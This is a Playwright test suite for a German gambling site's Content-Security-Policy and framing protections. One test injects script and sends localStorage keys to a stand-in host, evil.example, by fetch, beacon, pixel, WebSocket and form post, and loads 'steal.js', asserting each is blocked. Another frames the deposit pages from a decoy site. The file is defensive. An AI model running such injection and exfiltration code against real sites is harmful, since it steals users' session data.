import type { Page } from '@playwright/test';

import { expect, test } from '../fixtures';
import { settled } from '../support/look';
import { logInAs } from '../support/player';
import { HEADINGS, openHome } from '../support/screens';

const FOREIGN = 'https://evil.example';
const DECOY = 'http://decoy.example';

/** Every request that reached the foreign host, whatever the page tried. */
async function foreignCalls(page: Page): Promise<string[]> {
  const calls: string[] = [];
  await page.context().route(`${FOREIGN}/**`, (route) => {
    calls.push(`${route.request().method()} ${route.request().url()}`);
    return route.fulfill({
      status: 200,
      contentType: 'text/javascript',
      body: 'window.probeForeign = 1;',
    });
  });
  return calls;
}

test.describe("the page's content policy", () => {
  test('comes with the page as a header, with who may frame it and the document headers', async ({
    page,
  }) => {
    const answer = await page.goto('/de');
    const headers = answer!.headers();
    const policy = headers['content-security-policy'] ?? '';
    expect(policy).toContain("default-src 'self'");
    expect(policy).toContain("frame-ancestors 'self'");
    expect(policy).not.toMatch(/'unsafe-eval'|script-src[^;]*'unsafe-inline'|\s\*(\s|;|$)/);
    expect(headers).toMatchObject({
      'x-frame-options': 'SAMEORIGIN',
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'strict-origin-when-cross-origin',
    });
    // The page's own element says the same, before anything else in the head.
    const first = await page.evaluate(() => document.head.firstElementChild?.outerHTML ?? '');
    expect(first).toMatch(/^<meta http-equiv="Content-Security-Policy"/);
  });

  test('refuses injected script, its calls home and foreign frames', async ({
    page,
    request,
    policyViolations,
  }) => {
    const calls = await foreignCalls(page);
    await logInAs(page, request);
    await openHome(page);
    await expect(page.getByTestId('main-header-user-icon')).toBeVisible();

    const outcome = await page.evaluate(async (foreign) => {
      const probe = window as unknown as Record<string, unknown>;
      const token = Object.keys(localStorage).join(',');
      const add = (html: string) => {
        const holder = document.createElement('div');
        holder.innerHTML = html;
        document.body.append(...holder.childNodes);
      };
      const inline = document.createElement('script');
      inline.textContent = 'window.probeInline = 1;';
      document.body.append(inline);
      add('<img src="/nichts.png" onerror="window.probeHandler = 1">');
      // A string handed to a timer is compiled by the page itself, as eval would be.
      setTimeout('window.probeEval = 1', 0);
      const foreignScript = document.createElement('script');
      foreignScript.src = `${foreign}/steal.js`;
      document.body.append(foreignScript);
      const fetched = await fetch(`${foreign}/fetch?t=${token}`).then(
        () => 'answered',
        () => 'refused',
      );
      navigator.sendBeacon(`${foreign}/beacon`, token);
      new Image().src = `${foreign}/pixel.gif?t=${token}`;
      add(`<iframe src="${foreign}/page"></iframe>`);
      add('<iframe src="javascript:parent.probeFrame = 1"></iframe>');
      let socket = 'opened';
      try {
        const ws = new WebSocket(`${foreign.replace('https', 'wss')}/socket`);
        socket = await new Promise((resolve) => {
          ws.onopen = () => resolve('opened');
          ws.onerror = () => resolve('refused');
        });
      } catch {
        socket = 'refused';
      }
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${foreign}/form`;
      form.target = '_blank';
      form.innerHTML = `<input name="t" value="${token}">`;
      document.body.append(form);
      form.submit();
      await new Promise((resolve) => setTimeout(resolve, 500));
      return {
        ran: ['probeInline', 'probeHandler', 'probeEval', 'probeForeign', 'probeFrame'].filter(
          (name) => name in probe,
        ),
        fetched,
        socket,
      };
    }, FOREIGN);

    expect(outcome).toEqual({
      ran: [],
      fetched: 'refused',
      socket: 'refused',
    });
    const refused = () => policyViolations.map((entry) => entry.split(' ')[0]);
    await expect
      .poll(refused)
      .toEqual(
        expect.arrayContaining([
          'script-src-elem',
          'script-src-attr',
          'script-src',
          'connect-src',
          'img-src',
          'frame-src',
          'form-action',
        ]),
      );
    expect(calls).toEqual([]);
    // The refusals are the walk's point, not a fault of the page.
    policyViolations.splice(0);
  });

  test('lets no other site frame the money and limits pages', async ({ page, request }) => {
    await logInAs(page, request);
    const pages = ['/de/mein-konto/limits', '/de?showDeposit=true'];
    await page.route(`${DECOY}/`, (route) =>
      route.fulfill({
        contentType: 'text/html',
        body: pages
          .map(
            (path) =>
              `<iframe src="http://localhost:4300${path}" width="800" height="600"></iframe>`,
          )
          .join(''),
      }),
    );
    await page.goto(`${DECOY}/`);
    await expect.poll(() => page.frames().length).toBe(pages.length + 1);
    for (const frame of page.frames().slice(1)) {
      // A refused frame holds the browser's error page, never the site.
      await expect
        .poll(() => frame.evaluate(() => !!document.querySelector('app-root')).catch(() => false))
        .toBe(false);
    }
  });

  for (const [road, open] of [
    [
      'the lobby and a category as a visitor',
      async (page: Page) => {
        await openHome(page);
        await page.goto('/de/spielautomaten');
        await expect(page.getByRole('heading', { level: 1 })).toBeVisible();
      },
    ],
    [
      'a free game',
      async (page: Page) => {
        await page.goto('/de/spielautomaten/goldene-pyramiden/free');
        await expect(
          page.frameLocator('#zelt-widget-game-iframe').getByText('Modus: '),
        ).toBeVisible();
      },
    ],
  ] as const) {
    test(`is kept on ${road}`, async ({ page }) => {
      await open(page);
      await settled(page);
    });
  }

  test('is kept on a player’s pages and the quick deposit', async ({ page, request }) => {
    await logInAs(page, request);
    await openHome(page);
    await expect(page.getByRole('heading', { level: 1 })).toHaveText(HEADINGS.home);
    await page.goto('/de/mein-konto/limits');
    await expect(page.getByRole('heading', { level: 1 })).toBeVisible();
    await page.goto('/de?showDeposit=true');
    const panel = page.locator('app-payments-anywhere');
    await expect(panel.getByRole('heading', { name: 'Einzahlen' })).toBeVisible();
    await expect(panel.getByTestId('payments-anywhere-deposit-button')).toBeEnabled();
    await settled(page);
  });
});
